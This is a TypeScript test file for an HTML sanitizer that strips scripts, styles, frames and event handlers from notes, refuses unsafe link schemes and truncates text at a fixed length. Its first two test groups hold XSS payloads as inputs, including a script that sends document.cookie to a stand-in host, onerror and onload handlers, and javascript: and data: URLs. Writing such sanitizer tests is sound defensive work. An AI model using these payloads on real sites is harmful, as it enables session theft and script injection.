/*
 * Runs the notes HTML through parsing, link checking and cutting, without rendering any component.
 * The cases compare the readable text, the order of the tags and the returned cut flag.
 */
import { cutHtml, htmlTextLength } from './cutHtml';
import { safeWebAddress } from './htmlLinks';
import { parseHtml, type HtmlNode } from './parseHtml';

const textOf = (nodes: readonly HtmlNode[]): string =>
  nodes.map((node) => (typeof node === 'string' ? node : textOf(node.children))).join('');

/**
 * Lists each element before its children, so a link with bold text inside a paragraph gives p, a,
 * b.
 */
const tagsOf = (nodes: readonly HtmlNode[]): string[] =>
  nodes.flatMap((node) => (typeof node === 'string' ? [] : [node.tag, ...tagsOf(node.children)]));

describe('notes HTML: what is kept', () => {
  it.each([
    ['a script', '<script>fetch("https://x.example?c="+document.cookie)</script>', ''],
    ['a style', '<style>body{display:none}</style>', ''],
    ['an image with a handler', '<img src=x onerror="alert(1)">', ''],
    ['a frame', '<iframe src="https://x.example"></iframe>', ''],
    ['an svg with a handler', '<svg onload="alert(1)"><text>svg</text></svg>', ''],
    ['a handler on an allowed tag', '<b onclick="alert(1)" style="color:red">bold</b>', 'bold'],
  ])('%s leaves only readable text', (_case, html, expected) => {
    // The brackets show that text on both sides survives. If the parser did not leave its dropping
    // state after the element, the closing bracket would be missing.
    const nodes = parseHtml(`[${html}]`);
    expect(textOf(nodes)).toBe(`[${expected}]`);
    // The joined text cannot reveal a leftover attribute, so the whole tree is searched as JSON.
    expect(JSON.stringify(nodes)).not.toMatch(/onerror|onclick|onload|style|src=/);
  });

  // Without a closing tag the rest of the input belongs to the script, the `</p>` included, so
  // only "ok" is left.
  it('drops everything after a script that is never closed', () => {
    expect(textOf(parseHtml('ok<script>alert(1)</p>more'))).toBe('ok');
  });
});

describe('notes HTML: links', () => {
  // Blanks around an address are trimmed, but one inside it refuses the address. The scheme may be
  // in capitals and must be present.
  it.each([
    ['https://acme.example/path?a=1', 'https://acme.example/path?a=1'],
    ['HTTP://acme.example', 'HTTP://acme.example'],
    ['  https://acme.example  ', 'https://acme.example'],
    ['javascript:alert(1)', undefined],
    ['JavaScript:alert("http://x")', undefined],
    ['java\tscript:alert(1)', undefined],
    ['data:text/html,<script>alert(1)</script>', undefined],
    ['intent://scan/#Intent;scheme=zxing;end', undefined],
    ['mailto:dana@acme.example', undefined],
    ['/relative/path', undefined],
    ['acme.example', undefined],
    ['https://acme.example/a b', undefined],
    ['', undefined],
    [undefined, undefined],
  ])('the address %p opens as %p', (href, expected) => {
    expect(safeWebAddress(href)).toBe(expected);
  });
});

describe('notes HTML: the cut', () => {
  const long = (count: number) => 'x'.repeat(count);

  it('counts what is read, not the markup', () => {
    // The text is 200 + 40 = 240, exactly the limit, so nothing is cut although the markup makes
    // the source longer.
    const nodes = parseHtml(`<p><b>${long(200)}</b></p><a href="https://acme.example">${long(40)}</a>`);
    expect(htmlTextLength(nodes)).toBe(240);
    expect(cutHtml(nodes, false)).toEqual({ shown: nodes, isCut: false });
  });

  it('keeps the first 237 characters and "..." inside whole elements', () => {
    // The text is 230 + 20 + 5 = 255. The first piece leaves 7 of the 237, which the bold text
    // uses up, so " tail" is dropped and the dots land inside the bold element.
    const nodes = parseHtml(`<p>${long(230)}<a href="https://acme.example"><b>${long(20)}</b></a> tail</p>`);
    const { shown, isCut } = cutHtml(nodes, false);
    expect(isCut).toBe(true);
    expect(textOf(shown)).toBe(`${long(237)}...`);
    expect(tagsOf(shown)).toEqual(['p', 'a', 'b']);
    expect(shown[0]).toMatchObject({
      tag: 'p',
      children: [long(230), { tag: 'a', href: 'https://acme.example' }],
    });
  });

  it('drops elements that start after the cut', () => {
    // 237 + 5 = 242 is over the limit, and the paragraph uses the whole budget, so the list is not
    // even kept as an empty element.
    const nodes = parseHtml(`<p>${long(237)}</p><ul><li>later</li></ul>`);
    const { shown } = cutHtml(nodes, false);
    expect(tagsOf(shown)).toEqual(['p']);
    expect(textOf(shown)).toBe(`${long(237)}...`);
  });

  it('shows the whole tree once expanded', () => {
    const nodes = parseHtml(`<i>${long(300)}</i>`);
    // `isCut` tells that the text is over the limit, not that it is shortened now.
    expect(cutHtml(nodes, true)).toEqual({ shown: nodes, isCut: true });
  });

  it('never counts a dropped script toward the length', () => {
    const nodes = parseHtml(`<script>${long(500)}</script>short`);
    expect(cutHtml(nodes, false).isCut).toBe(false);
  });
});
